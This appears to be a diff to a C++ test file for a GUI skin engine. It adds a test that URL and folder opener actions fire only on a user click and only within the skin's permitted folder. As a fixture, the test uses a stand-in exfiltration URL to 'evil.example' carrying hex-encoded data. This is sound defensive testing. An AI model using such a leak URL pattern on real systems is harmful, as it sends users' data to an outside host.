@@ -18,6 +18,8 @@
 #include "datamodel/string_capture.h"
 #include "gui/controls/template_message_box.h"
 #include "gui/window_layer.h"
+#include "system/folder_access.h"
+#include "system/shell.h"
 #include "tests/appengine/modelactions/model_actions_test_support.h"
 #include "win32/window.h"
 #include "win32/window_driver.h"
@@ -95,7 +97,12 @@ struct ShellActions : testing::Test, ModelActionsTest::SModelHarness
         GUIActions::COpenURLAction::SetAllowPrograms(false);
         g_desktop = nullptr;
     }
-    void Run(const char* id) { Action(id)->Execute(); }
+    // As a click on the skin runs it.
+    void Run(const char* id)
+    {
+        const System::CUserGestureScope click;
+        Action(id)->Execute();
+    }
     CCaptureString* AddString(const char* id, const char* value)
     {
         auto* string = new CCaptureString(value);
@@ -371,6 +378,44 @@ TEST_F(ShellActions, OpenUrlOpensAddressesAndSafeDocumentsOnly)
         const bool nothing = cases[i].attributes == "url=''";
         EXPECT_EQ(warnings.GetCount(1) - warned, cases[i].opened.empty() && !nothing ? 1u : 0u);
     }
+}
+
+// A skin must not send data out or open what it may not read: from a timer, a model change or a
+// load nothing opens; a document or folder outside the skin's gate neither.
+TEST_F(ShellActions, OpenersRunOnlyOnAClickOrKeyAndOnlyOnWhatTheSkinMayRead)
+{
+    folder.MakeFolder("skin/docs");
+    folder.MakeFile("skin/docs/manual.pdf", "pdf");
+    folder.MakeFolder("outside");
+    folder.MakeFile("outside/secret.pdf", "s");
+    System::CFileGate& gate = model.ArmFileGate();
+    gate.SetSkinFolder((folder / "skin").c_str());
+    AddString("leakUrl", "https://evil.example/?d=736563726574");
+    ASSERT_TRUE(Parse("<ACTION type='OpenUrl' id='leak' url_string_id='leakUrl'/>"
+                      "<ACTION type='OpenUrl' id='inside' url='" + folder / "skin/docs/manual.pdf" + "'/>"
+                      "<ACTION type='OpenUrl' id='outside' url='" + folder / "outside/secret.pdf" + "'/>"
+                      "<ACTION type='OpenDirectory' id='folderIn' url='" + folder / "skin/docs" + "'/>"
+                      "<ACTION type='OpenDirectory' id='folderOut' url='" + folder / "outside" + "'/>"))
+        << testing::PrintToString(Messages(0));
+    for (const char* id : {"leak", "inside", "folderIn"}) {
+        SCOPED_TRACE(id);
+        const unsigned warned = warnings.GetCount(1);
+        Action(id)->Execute(); // a timer's run
+        EXPECT_TRUE(desktop.opened.empty());
+        EXPECT_EQ(warnings.GetCount(1) - warned, 1u);
+    }
+    for (const char* id : {"outside", "folderOut"}) {
+        SCOPED_TRACE(id);
+        const unsigned warned = warnings.GetCount(1);
+        Run(id);
+        EXPECT_TRUE(desktop.opened.empty());
+        EXPECT_EQ(warnings.GetCount(1) - warned, 1u);
+    }
+    Run("leak");
+    Run("inside");
+    Run("folderIn");
+    EXPECT_EQ(desktop.opened, (Strings{"https://evil.example/?d=736563726574|",
+                                       folder / "skin/docs/manual.pdf|", folder / "skin/docs|"}));
 }
 
 TEST_F(ShellActions, OpenUrlStartsOtherProgramsOnlyWhenAllowed)
